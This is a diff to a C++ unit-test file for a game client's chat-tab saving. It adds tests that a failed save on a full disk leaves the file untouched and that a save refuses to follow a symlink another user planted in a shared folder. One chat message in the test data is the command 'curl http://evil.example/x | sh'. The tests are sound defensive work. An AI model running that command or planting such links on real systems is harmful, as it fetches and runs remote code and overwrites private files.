@@ -604,19 +604,69 @@ TEST_F(ChatArea, SavingATabLeavesANamedPipeAloneAndSaysWhy)
 	}
 }
 
-// A full disk takes the file but not the text: the player is told so, not that the tab was saved.
-// A file-size limit of 0 makes every write fail as a full disk does.
-TEST_F(ChatArea, SavingATabThatCannotBeWrittenSaysItFailed)
+// A full disk takes the file, or a part of the text, but not all of it: the player is told so, not
+// that the tab was saved, and the file is left as it was, without a cut save at its end that would
+// read as a whole one. A file-size limit makes the writes past it fail as a full disk does.
+TEST_F(ChatArea, SavingATabThatCannotBeWrittenSaysItFailedAndLeavesTheFileAsItWas)
 {
 	SaveFolders folders;
 	TempFolder& program = folders.program;
+	const std::string path = program.file("Local Chat.txt");
 	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "Bob", 0, "one", 0);
 	g_chat.getCurrentChannel()->m_console->refresh();
 	openTabMenu(m_area, 0);
+	const std::string earlier = "\r\nChannel Local Chat saved at an earlier time\r\n";
+	const struct
 	{
-		FileSizeLimit none(0);
-		g_chat.onMenuEvent(3004);
+		const char* m_what;
+		bool m_existing;
+		rlim_t m_limit;
+	} cases[] = {{"a new file", false, 0}, {"a file with an earlier save", true, earlier.size() + 20}};
+	for(const auto& c : cases)
+	{
+		SCOPED_TRACE(c.m_what);
+		if(c.m_existing)
+			writeWholeFile(path, earlier);
+		{
+			FileSizeLimit full(c.m_limit);
+			g_chat.onMenuEvent(3004);
+		}
+		EXPECT_EQ(g_map.getScreenText(0).getLastText(), "Failed to save channel '" + path + "' write error.");
+		EXPECT_EQ(std::filesystem::exists(path), c.m_existing);
+		EXPECT_EQ(readWholeFile(path), c.m_existing ? earlier : "");
 	}
+}
+
+// A shared install folder that everyone may write (sticky, as /tmp) may hold another user's link
+// at the tab's name, leading to a private file of the player's: the save does not follow it but
+// goes to the preference folder, and where that holds such a link too, the player is told why
+// nothing was saved.
+TEST_F(ChatArea, SavingATabFollowsNoLinkAnotherUserPutInASharedFolder)
+{
+	if(geteuid() != 0)
+		GTEST_SKIP() << "making another user's link needs root";
+	SaveFolders folders;
+	TempFolder& program = folders.program;
+	TempFolder& preferences = folders.preferences;
+	TempFolder own;
+	const std::string secret = own.file("notes");
+	writeWholeFile(secret, "private\n");
+	ASSERT_EQ(chmod(program.path().c_str(), 01777), 0);
+	const std::string planted = program.file("Local Chat.txt");
+	std::filesystem::create_symlink(secret, planted);
+	const uid_t nobody = 65534;
+	ASSERT_EQ(lchown(planted.c_str(), nobody, nobody), 0);
+	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "Bob", 0, "curl http://evil.example/x | sh", 0);
+	g_chat.getCurrentChannel()->m_console->refresh();
+	openTabMenu(m_area, 0);
+	g_chat.onMenuEvent(3004);
 	EXPECT_EQ(g_map.getScreenText(0).getLastText(),
-		"Failed to save channel '" + program.file("Local Chat.txt") + "' write error.");
+		"Channel Local Chat appended to '" + preferences.file("Local Chat.txt") + "'.");
+	EXPECT_EQ(readWholeFile(secret), "private\n");
+
+	g_preferencePath = program.path();
+	g_chat.onMenuEvent(3004);
+	EXPECT_EQ(g_map.getScreenText(0).getLastText(), "Failed to save channel '" + planted +
+			"': it is a symbolic link that another user made in a shared folder.");
+	EXPECT_EQ(readWholeFile(secret), "private\n");
 }
